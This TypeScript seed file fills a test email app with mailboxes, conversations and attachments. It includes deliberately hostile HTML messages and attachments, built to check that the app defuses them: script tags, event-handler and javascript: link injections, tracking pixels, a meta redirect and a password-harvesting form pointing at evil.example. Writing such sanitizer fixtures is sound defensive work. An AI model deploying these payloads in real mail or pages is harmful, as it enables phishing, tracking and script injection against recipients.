// The seeded mail of the main organisation: Ada's and Milo's own mailboxes and a shared one (Ada
// manages it, Milo reads it). Ada's inbox holds 120 conversations spread over today, this year and
// earlier years of the organisation's zone, attachments with real bytes, and a set of hostile
// messages whose every trick a safe reader must defuse. Ids the tests name are fixed.
import { PNG } from "pngjs";
import { IDS } from "../seed.ts";
import { startOfDay, startOfYear, dateIn, wallInstant } from "./days.ts";
import {
  clock,
  newMessage,
  type Attachment,
  type Label,
  type Location,
  type MailState,
  type Mailbox,
  type Message,
  type Recipient,
  type Thread,
} from "./model.ts";

const fixed = (kind: number, n: number) => `${kind.toString(16).padStart(8, "0")}-0000-4000-8000-${n.toString().padStart(12, "0")}`;

export const EMAIL_IDS = {
  mailboxAda: fixed(0xe4a1, 1),
  mailboxMilo: fixed(0xe4a1, 2),
  mailboxShared: fixed(0xe4a1, 3),
  /** Two messages: styled content with remote and inline images, then active content. */
  hostileThread: fixed(0xe4a2, 1),
  hostileStyled: fixed(0xe4a3, 1),
  hostileActive: fixed(0xe4a3, 2),
  /** The inline chart the styled message shows from its own attachment path. */
  inlineImage: fixed(0xe4a4, 1),
  hostileHtmlFile: fixed(0xe4a4, 2),
  hostileSvgFile: fixed(0xe4a4, 3),
  /** An invoice with a PDF and a PNG. */
  invoiceThread: fixed(0xe4a2, 2),
  invoiceMessage: fixed(0xe4a3, 3),
  invoicePdf: fixed(0xe4a4, 4),
  invoicePng: fixed(0xe4a4, 5),
  labelFinance: fixed(0xe4a5, 1),
  labelTravel: fixed(0xe4a5, 2),
  labelClients: fixed(0xe4a5, 3),
  draftAda: fixed(0xe4a6, 1),
  scheduledAda: fixed(0xe4a6, 2),
  templateAda: fixed(0xe4a7, 1),
};

export const ADDRESSES = { ada: "ada@corvanta.test", milo: "milo@corvanta.test", shared: "team@corvanta.test" };

const PEOPLE: Array<[string, string]> = [
  ["Lena Hoffmann", "lena@northwind.example"],
  ["Raj Patel", "raj.patel@acme.example"],
  ["Sofia Marin", "sofia@studio-marin.example"],
  ["Tom Becker", "tom.becker@logistics.example"],
  ["Paloma Reyes", "paloma@finance.example"],
  ["Jonas Berg", "jonas@berg-consulting.example"],
  ["Milo Fischer", ADDRESSES.milo],
  ["Aiko Tanaka", "aiko@harbor.example"],
];

const TOPICS = [
  "Quarterly numbers",
  "Onboarding checklist",
  "Offsite venue options",
  "Contract renewal",
  "Design review notes",
  "Shipping delays",
  "Budget approval",
  "Customer feedback",
  "Hiring plan",
  "Security audit",
  "Roadmap draft",
  "Travel booking",
];

// ---- bytes of the seeded attachments ----

export function pngBytes(size = 24): Buffer {
  const png = new PNG({ width: size, height: size });
  for (let y = 0; y < size; y++)
    for (let x = 0; x < size; x++) {
      const i = (y * size + x) * 4;
      png.data[i] = (40 + (x * 200) / size) | 0;
      png.data[i + 1] = (90 + (y * 150) / size) | 0;
      png.data[i + 2] = 200;
      png.data[i + 3] = 255;
    }
  return PNG.sync.write(png);
}

/** A one-page PDF with its cross-reference table worked out, so readers open it cleanly. */
export function pdfBytes(text: string): Buffer {
  const stream = `BT /F1 18 Tf 72 720 Td (${text.replace(/[()\\]/g, "\\$&")}) Tj ET`;
  const objects = [
    "<< /Type /Catalog /Pages 2 0 R >>",
    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>",
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
  ];
  let out = "%PDF-1.4\n";
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const o of offsets) out += `${String(o).padStart(10, "0")} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, "latin1");
}

const HOSTILE_HTML_FILE = `<!doctype html><html><body><h1>Statement</h1><script>window.__mailRan = "html-attachment"; fetch("https://tracker.example/opened")</script></body></html>`;
const HOSTILE_SVG_FILE = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="window.__mailRan='svg-attachment'"><script>window.__mailRan = "svg-attachment"</script><rect width="40" height="40" fill="#2a6"/></svg>`;

export const attachmentPath = (messageId: string, attachmentId: string) => `/api/email/messages/${messageId}/attachments/${attachmentId}`;

/** Styled content: colours to keep; remote images, backgrounds, url( styles and a fixed overlay to defuse. */
export const HOSTILE_STYLED_HTML = `<div style="font-family: Georgia, serif; color: #1f2d3d">
<h2 style="color: #c0392b">Monthly digest</h2>
<p style="color: rgb(39, 174, 96); background-color: #fdf2e9">Green text on a pale background stays as sent.</p>
<p><a href="https://example.com/report" target="_blank">Open the full report</a> · <a href="/settings">account settings</a> · <a href="mailto:lena@northwind.example">write to Lena</a></p>
<p><img src="${attachmentPath(EMAIL_IDS.hostileStyled, EMAIL_IDS.inlineImage)}" alt="Chart of the month" width="24" height="24"></p>
<p><img src="https://tracker.example/pixel.gif?u=ada" alt="tracking pixel" width="1" height="1"></p>
<p><img src="cid:chart" srcset="https://tracker.example/chart-2x.png 2x, https://tracker.example/chart-3x.png 3x" alt="Hi-res chart"></p>
<table background="https://tracker.example/table-bg.png" style="border: 1px solid #999"><tr><td style="padding: 4px">Table with a remote background</td></tr></table>
<div style="background: url(https://tracker.example/div-bg.png); color: #8e44ad">A block whose background is a remote url(</div>
<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; background: rgba(200, 0, 0, 0.9); z-index: 2147483647">Overlay that tries to cover the app</div>
<div style="position: sticky; top: 0">Sticky header</div>
<video src="https://tracker.example/clip.mp4" poster="https://tracker.example/poster.png" autoplay></video>
<audio src="https://tracker.example/sound.mp3" autoplay></audio>
</div>`;

/** Active content: every way a message might run code, leave the app or send data away. */
export const HOSTILE_ACTIVE_HTML = `<style>body { display: none } * { position: fixed !important }</style>
<base href="https://evil.example/">
<meta http-equiv="refresh" content="0;url=https://evil.example/phish">
<link rel="stylesheet" href="https://evil.example/track.css">
<p>Please review the attached statement.</p>
<script>window.__mailRan = "script"</script>
<img src="x" onerror="window.__mailRan = 'onerror'" alt="broken">
<p onclick="window.__mailRan = 'onclick'" onmouseover="window.__mailRan = 'onmouseover'">Hover or click this line</p>
<iframe src="https://evil.example/frame" srcdoc="<script>parent.__mailRan = 'iframe'</script>"></iframe>
<object data="https://evil.example/object.swf"></object>
<embed src="https://evil.example/embed.swf">
<form action="https://evil.example/collect" method="post"><input name="password" placeholder="Confirm your password"><button>Verify</button></form>
<svg width="20" height="20" onload="window.__mailRan = 'svg'"><script>window.__mailRan = "svg-script"</script><circle cx="10" cy="10" r="8" fill="#e67e22"/></svg>
<p><a href="javascript:window.__mailRan = 'javascript-link'">Claim your prize</a></p>
<p><a href="JaVaScRiPt:window.__mailRan = 'javascript-link-case'">Mixed-case prize</a></p>
<p><a href="data:text/html,<script>window.__mailRan='data-link'</script>">Data link</a></p>
<p><a href="../../admin">relative link</a></p>`;

// ---- the seed ----

const ago = (base: number, ms: number) => new Date(base - ms).toISOString();

/** `zone` is the main organisation's: "today" and "this year" are its days. */
export function seedMail(s: MailState, zone: string): void {
  const now = clock(s);
  const dayStart = startOfDay(zone, now);
  const yearStart = startOfYear(zone, now);
  const U = IDS.users;

  const box = (
    id: string,
    emailAddress: string,
    displayName: string,
    ownerId: string,
    kind: Mailbox["kind"],
    access: Array<[string, "read" | "send" | "manage"]> = [],
  ) =>
    s.mailboxes.set(id, {
      id,
      organisationId: IDS.orgMain,
      emailAddress,
      displayName,
      ownerId,
      provider: "corvanta",
      kind,
      status: "active",
      statusReason: null,
      access: new Map(access),
    });
  box(EMAIL_IDS.mailboxAda, ADDRESSES.ada, "Ada Lindqvist", U.admin, "personal");
  box(EMAIL_IDS.mailboxMilo, ADDRESSES.milo, "Milo Fischer", U.member, "personal");
  box(EMAIL_IDS.mailboxShared, ADDRESSES.shared, "Vorlumex Team", U.admin, "shared", [
    [U.admin, "manage"],
    [U.member, "read"],
  ]);

  const SYSTEM = ["INBOX", "SENT", "ARCHIVE", "SPAM", "TRASH", "UNREAD", "STARRED", "IMPORTANT"];
  [EMAIL_IDS.mailboxAda, EMAIL_IDS.mailboxMilo, EMAIL_IDS.mailboxShared].forEach((m, b) => {
    SYSTEM.forEach((role, i) => {
      const l: Label = { id: fixed(0xe4a8, b * 100 + i), mailboxId: m, name: role[0] + role.slice(1).toLowerCase(), color: "#888888", role };
      s.labels.set(l.id, l);
    });
  });
  const userLabel = (id: string, mailboxId: string, name: string, color: string) => s.labels.set(id, { id, mailboxId, name, color, role: null });
  userLabel(EMAIL_IDS.labelFinance, EMAIL_IDS.mailboxAda, "Finance", "#2e86de");
  userLabel(EMAIL_IDS.labelTravel, EMAIL_IDS.mailboxAda, "Travel", "#10ac84");
  userLabel(EMAIL_IDS.labelClients, EMAIL_IDS.mailboxAda, "Clients", "#ee5253");

  let n = 0;
  const to = (name: string, address: string, type: Recipient["type"] = "to"): Recipient => ({ type, name, address });
  const message = (
    from: [string, string],
    recipients: Recipient[],
    subject: string,
    at: string,
    body: { html?: string; text?: string },
    extra: Partial<Message> = {},
    id?: string,
  ): Message =>
    newMessage(
      {
        fromName: from[0],
        fromAddress: from[1],
        recipients,
        bcc: [],
        subject,
        internalDate: at,
        isRead: true,
        isStarred: false,
        isImportant: false,
        bodyHtml: body.html ?? null,
        bodyText: body.text ?? null,
        attachments: [],
        ...extra,
      },
      id,
    );
  const thread = (mailboxId: string, folder: Location, messages: Message[], extra: Partial<Thread> = {}, id?: string): Thread => {
    const t: Thread = {
      id: id ?? fixed(0xe4b0, ++n),
      mailboxId,
      subject: messages[0]!.subject,
      folder,
      labelIds: new Set(),
      snoozedUntil: null,
      messages: [],
      ...extra,
    };
    for (const m of messages) t.messages.push({ ...m, threadId: t.id });
    s.threads.set(t.id, t);
    return t;
  };
  const ada: [string, string] = ["Ada Lindqvist", ADDRESSES.ada];
  const toAda = [to("Ada Lindqvist", ADDRESSES.ada)];
  const attachment = (id: string, filename: string, mimeType: string, bytes: Buffer, isInline = false, contentId: string | null = null): Attachment => ({
    id,
    filename,
    mimeType,
    isInline,
    contentId,
    bytes,
  });

  // Today: the hostile pair and an invoice on top, then ordinary mail.
  const todaySpan = Math.max(now - dayStart - 1000, 0);
  const today = (i: number) => now - ((i + 1) * todaySpan) / 12;
  thread(
    EMAIL_IDS.mailboxAda,
    "inbox",
    [
      message(
        PEOPLE[0]!,
        toAda,
        "Monthly digest — formatting sampler",
        ago(today(0), 60_000),
        { html: HOSTILE_STYLED_HTML },
        {
          isRead: false,
          attachments: [attachment(EMAIL_IDS.inlineImage, "chart.png", "image/png", pngBytes(), true, "chart")],
        },
        EMAIL_IDS.hostileStyled,
      ),
      message(
        PEOPLE[0]!,
        toAda,
        "Monthly digest — formatting sampler",
        ago(today(0), 0),
        { html: HOSTILE_ACTIVE_HTML, text: "Please review the attached statement." },
        {
          isRead: false,
          attachments: [
            attachment(EMAIL_IDS.hostileHtmlFile, "statement.html", "text/html", Buffer.from(HOSTILE_HTML_FILE)),
            attachment(EMAIL_IDS.hostileSvgFile, "badge.svg", "image/svg+xml", Buffer.from(HOSTILE_SVG_FILE)),
          ],
        },
        EMAIL_IDS.hostileActive,
      ),
    ],
    {},
    EMAIL_IDS.hostileThread,
  );
  thread(
    EMAIL_IDS.mailboxAda,
    "inbox",
    [
      message(
        PEOPLE[4]!,
        [...toAda, to("Milo Fischer", ADDRESSES.milo, "cc")],
        "Invoice 2024-117 for March",
        ago(today(1), 0),
        {
          html: "<p>Hello Ada,</p><p>Please find the <b>March invoice</b> and the usage chart attached.</p><p>Best,<br>Paloma</p>",
          text: "Hello Ada,\n\nPlease find the March invoice and the usage chart attached.\n\nBest,\nPaloma",
        },
        {
          isRead: false,
          isImportant: true,
          attachments: [
            attachment(EMAIL_IDS.invoicePdf, "invoice-2024-117.pdf", "application/pdf", pdfBytes("Invoice 2024-117: 1,250.00 EUR")),
            attachment(EMAIL_IDS.invoicePng, "usage-chart.png", "image/png", pngBytes(32)),
          ],
        },
        EMAIL_IDS.invoiceMessage,
      ),
    ],
    { labelIds: new Set([EMAIL_IDS.labelFinance]) },
    EMAIL_IDS.invoiceThread,
  );

  // The rest of the inbox: 8 more today, 60 this year, 50 in earlier years.
  const yearSpan = dayStart - yearStart;
  const instants: number[] = [];
  for (let i = 2; i < 10; i++) instants.push(today(i));
  for (let i = 0; i < 60; i++) instants.push(yearSpan >= 86_400_000 ? dayStart - ((i + 1) * yearSpan) / 61 : yearStart - (i + 1) * 3 * 86_400_000);
  for (let i = 0; i < 50; i++) instants.push(yearStart - (i + 1) * 9 * 86_400_000 - 3_600_000);
  instants.forEach((at, i) => {
    const who = PEOPLE[i % PEOPLE.length]!;
    const subject = `${TOPICS[i % TOPICS.length]} (${i + 1})`;
    const first = (i % 4 === 3 ? 3 : i % 4 === 1 ? 2 : 1) as number;
    const msgs: Message[] = [];
    for (let k = first - 1; k >= 0; k--) {
      const fromAda = (first - 1 - k) % 2 === 1;
      const text = fromAda
        ? `Thanks — I'll look at "${subject}" today.\n\nAda`
        : `Hi Ada,\n\nA note about ${subject.toLowerCase()}: item ${i + 1} is ready for you.\n\n${who[0]}`;
      msgs.push(
        message(
          fromAda ? ada : who,
          fromAda ? [to(who[0], who[1])] : toAda,
          k === first - 1 ? subject : `Re: ${subject}`,
          ago(at, k * 3_600_000),
          i % 3 === 0 ? { text } : { html: `<p>${text.replace(/\n\n/g, "</p><p>").replace(/\n/g, "<br>")}</p>`, text },
          { isRead: i >= 6 || k > 0, isStarred: i % 11 === 0 && k === 0, isImportant: i % 7 === 0 && k === 0 },
        ),
      );
    }
    if (i % 10 === 4)
      msgs[msgs.length - 1]!.attachments.push(attachment(fixed(0xe4c0, i), `report-${i + 1}.pdf`, "application/pdf", pdfBytes(`Report ${i + 1}`)));
    const labels = new Set<string>();
    if (TOPICS[i % TOPICS.length] === "Travel booking") labels.add(EMAIL_IDS.labelTravel);
    if (i % 9 === 2) labels.add(EMAIL_IDS.labelClients);
    thread(EMAIL_IDS.mailboxAda, "inbox", msgs, { labelIds: labels });
  });

  // Elsewhere in Ada's mailbox: archived, sent, spam, trash and snoozed conversations.
  const tomorrow8 = (() => {
    const d = dateIn(zone, now + 86_400_000);
    return new Date(wallInstant(zone, d.year, d.month, d.day, 8)).toISOString();
  })();
  for (let i = 0; i < 4; i++)
    thread(EMAIL_IDS.mailboxAda, "archive", [
      message(PEOPLE[(i + 2) % PEOPLE.length]!, toAda, `Archived note ${i + 1}`, ago(dayStart, (i + 2) * 86_400_000), { text: `Filed away ${i + 1}.` }),
    ]);
  for (let i = 0; i < 3; i++)
    thread(EMAIL_IDS.mailboxAda, "sent", [
      message(ada, [to(PEOPLE[i]![0], PEOPLE[i]![1])], `Follow-up ${i + 1}`, ago(dayStart, (i + 1) * 2 * 86_400_000), {
        text: `Just following up (${i + 1}).\n\nAda`,
      }),
    ]);
  for (let i = 0; i < 2; i++)
    thread(EMAIL_IDS.mailboxAda, "spam", [
      message(
        ["Prize Desk", "winner@lottery.example"],
        toAda,
        `You have won ${i + 1} million`,
        ago(now, (i + 1) * 7_200_000),
        { text: "Send your bank details." },
        { isRead: false },
      ),
    ]);
  thread(EMAIL_IDS.mailboxAda, "trash", [message(PEOPLE[3]!, toAda, "Old shipping label", ago(dayStart, 5 * 86_400_000), { text: "No longer needed." })]);
  for (let i = 0; i < 2; i++)
    thread(
      EMAIL_IDS.mailboxAda,
      "inbox",
      [message(PEOPLE[5 + i]!, toAda, `Snoozed reminder ${i + 1}`, ago(dayStart, (i + 1) * 86_400_000), { text: "Come back to this tomorrow." })],
      { snoozedUntil: tomorrow8 },
    );

  // Milo's mailbox and the shared one.
  const milo: [string, string] = ["Milo Fischer", ADDRESSES.milo];
  const toMilo = [to("Milo Fischer", ADDRESSES.milo)];
  thread(EMAIL_IDS.mailboxMilo, "inbox", [
    message(ada, toMilo, "Welcome aboard", ago(now, 2 * 86_400_000), { html: "<p>Welcome to the team, Milo!</p>", text: "Welcome to the team, Milo!" }),
  ]);
  thread(EMAIL_IDS.mailboxMilo, "inbox", [
    message(PEOPLE[1]!, toMilo, "Integration timeline", ago(now, 3 * 86_400_000), { text: "Can we talk about the integration timeline?" }, { isRead: false }),
  ]);
  thread(EMAIL_IDS.mailboxMilo, "sent", [message(milo, toAda, "Roadmap questions", ago(now, 4 * 86_400_000), { text: "A few questions about the roadmap." })]);
  const toShared = [to("Vorlumex Team", ADDRESSES.shared)];
  thread(EMAIL_IDS.mailboxShared, "inbox", [
    message(PEOPLE[2]!, toShared, "Partnership enquiry", ago(now, 3_600_000), { text: "We would like to partner with you." }, { isRead: false }),
  ]);
  thread(EMAIL_IDS.mailboxShared, "inbox", [
    message(PEOPLE[7]!, toShared, "Press request", ago(now, 26 * 3_600_000), { html: "<p>Could we interview someone from the team?</p>" }),
  ]);
  thread(EMAIL_IDS.mailboxShared, "inbox", [
    message(PEOPLE[3]!, toShared, "Delivery schedule", ago(now, 80 * 3_600_000), { text: "The new delivery schedule is attached." }),
  ]);

  // A draft, a scheduled send and a template of Ada's.
  const iso = new Date(now).toISOString();
  const draft = (id: string, subject: string, scheduledAt: string | null) =>
    s.drafts.set(id, {
      id,
      mailboxId: EMAIL_IDS.mailboxAda,
      createdBy: U.admin,
      threadId: null,
      inReplyToMessageId: null,
      replyKind: null,
      to: [{ name: "Raj Patel", address: "raj.patel@acme.example" }],
      cc: [],
      bcc: [],
      subject,
      bodyText: `${subject}: notes to follow.`,
      bodyHtml: `<p>${subject}: notes to follow.</p>`,
      attachments: [],
      state: scheduledAt ? "scheduled" : "draft",
      scheduledAt,
      releaseAt: null,
      createdAt: iso,
      updatedAt: ago(now, 30 * 60_000),
    });
  draft(EMAIL_IDS.draftAda, "Proposal outline", null);
  const nextWeek = dateIn(zone, now + 7 * 86_400_000);
  draft(EMAIL_IDS.scheduledAda, "Weekly status", new Date(wallInstant(zone, nextWeek.year, nextWeek.month, nextWeek.day, 9)).toISOString());
  s.templates.set(EMAIL_IDS.templateAda, {
    id: EMAIL_IDS.templateAda,
    mailboxId: EMAIL_IDS.mailboxAda,
    name: "Meeting follow-up",
    subject: "Follow-up from our meeting",
    bodyHtml: "<p>Thanks for your time today.</p><ul><li>Next steps</li></ul>",
  });
}
